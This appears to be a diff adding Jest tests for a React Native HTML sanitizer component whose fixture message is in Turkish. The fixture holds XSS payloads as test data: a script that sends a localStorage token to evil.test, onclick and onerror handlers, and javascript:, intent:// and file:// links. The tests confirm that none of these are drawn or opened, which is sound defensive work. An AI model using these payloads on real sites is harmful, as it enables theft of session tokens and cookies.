@@ -1,5 +1,5 @@
 import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
-import { Image, StyleSheet } from 'react-native';
+import { Image, Linking, StyleSheet } from 'react-native';
 
 import { linksPlatform } from '../links';
 import { SafeHtml } from '.';
@@ -80,4 +80,88 @@ describe('SafeHtml', () => {
     fireEvent.press(screen.getByText('Hediye kazan'));
     expect(open).not.toHaveBeenCalled();
   });
+});
+
+const STAFF_MESSAGE = `
+<p style="color:#fff" onclick="alert(1)">Merhaba, <b>talebiniz</b> alındı.</p>
+<script>fetch('https://evil.test/?t=' + localStorage.token)</script>
+<style>p { display: none }</style>
+<img src="https://cdn.test/izleyici.png" onerror="alert(1)">
+<h1>Önemli</h1>
+<p><a href="https://example.test/durum">Durum sayfası</a></p>
+<p><a href="tel:0850 123 45 67">Çağrı merkezi</a></p>
+<p><a href="tel:+90 850">Artılı numara</a></p>
+<p><a href="javascript:alert(document.cookie)">Hediye kazan</a></p>
+<p><a href="intent://x#Intent;scheme=evil;end">Uygulamayı aç</a></p>
+<p><a href="file:///data/data/app/files">Dosya</a></p>
+<p><a href="destek/5">Göreli</a></p>
+`;
+
+describe('SafeHtml in the message profile', () => {
+  const open = jest.spyOn(linksPlatform, 'open').mockResolvedValue(true);
+  const dial = jest.spyOn(linksPlatform, 'dial').mockResolvedValue(true);
+  const system = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+  beforeEach(() => [open, dial, system].forEach((spy) => spy.mockClear()));
+
+  function draw() {
+    render(
+      <SafeHtml
+        html={STAFF_MESSAGE}
+        contentWidth={300}
+        baseUrl="https://pictures.test/"
+        profile="message"
+        testID="mesaj"
+      />,
+    );
+  }
+
+  it('draws the text of allowed and unknown tags, and nothing of scripts, styles or pictures', () => {
+    draw();
+    expect(screen.getByTestId('mesaj')).toHaveTextContent(/Merhaba, talebiniz alındı\./);
+    expect(screen.getByText('Önemli')).toBeTruthy();
+    expect(screen.getByTestId('mesaj')).not.toHaveTextContent(/fetch|localStorage|display/);
+    // Not even the place a picture takes while it loads.
+    expect(screen.queryByTestId('image-loading')).toBeNull();
+    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
+  });
+
+  it('draws its paragraphs dark grey, 24 high a line, 5 above and below', () => {
+    draw();
+    const text = screen.getByText(/Merhaba, /);
+    expect(StyleSheet.flatten(text.props.style)).toMatchObject({
+      color: '#333333',
+      lineHeight: 24,
+    });
+    // The paragraph's block is the nearest drawn box around its text.
+    let box = text.parent;
+    while (box !== null && StyleSheet.flatten(box.props.style)?.marginTop === undefined) {
+      box = box.parent;
+    }
+    expect(StyleSheet.flatten(box?.props.style)).toMatchObject({ marginTop: 5, marginBottom: 5 });
+  });
+
+  it('makes links only of web addresses and plain numbers, and opens them through the links seam', () => {
+    draw();
+    expect(screen.getAllByRole('link').map((link) => link.props.children)).toEqual([
+      'Durum sayfası',
+      'Çağrı merkezi',
+    ]);
+    fireEvent.press(screen.getByText('Durum sayfası'));
+    expect(open).toHaveBeenCalledWith('https://example.test/durum');
+    fireEvent.press(screen.getByText('Çağrı merkezi'));
+    expect(dial).toHaveBeenCalledWith('08501234567');
+    expect(open).toHaveBeenCalledTimes(1);
+    expect(system).not.toHaveBeenCalled();
+  });
+
+  it.each(['Artılı numara', 'Hediye kazan', 'Uygulamayı aç', 'Dosya', 'Göreli'])(
+    '%s is plain text that opens nothing',
+    (text) => {
+      draw();
+      fireEvent.press(screen.getByText(text));
+      expect(open).not.toHaveBeenCalled();
+      expect(dial).not.toHaveBeenCalled();
+      expect(system).not.toHaveBeenCalled();
+    },
+  );
 });
